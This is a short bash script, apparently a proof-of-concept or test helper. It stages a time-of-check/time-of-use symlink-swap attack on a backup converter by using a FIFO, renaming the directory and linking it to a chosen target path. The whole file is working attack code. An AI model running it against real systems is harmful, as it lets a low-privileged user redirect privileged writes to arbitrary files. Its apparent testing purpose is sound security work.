#!/usr/bin/env bash
# The attack of a user who owns the directory that holds the backup, run as
# that user: puts the backup into HOME/d as a FIFO, and once a converter has
# opened the FIFO (the open for writing returns), renames d to d.moved and
# puts a link to TARGET in its place; then feeds the FIFO from BACKUP.
# Usage: swap-backup-directory.sh HOME TARGET BACKUP
set -euo pipefail
home="$1" target="$2" backup="$3"
cd "$home"
mkdir d
mkfifo -m 0644 d/b.tar.gz
exec 3>d/b.tar.gz
mv d d.moved
ln -s "$target" d
cat "$backup" >&3
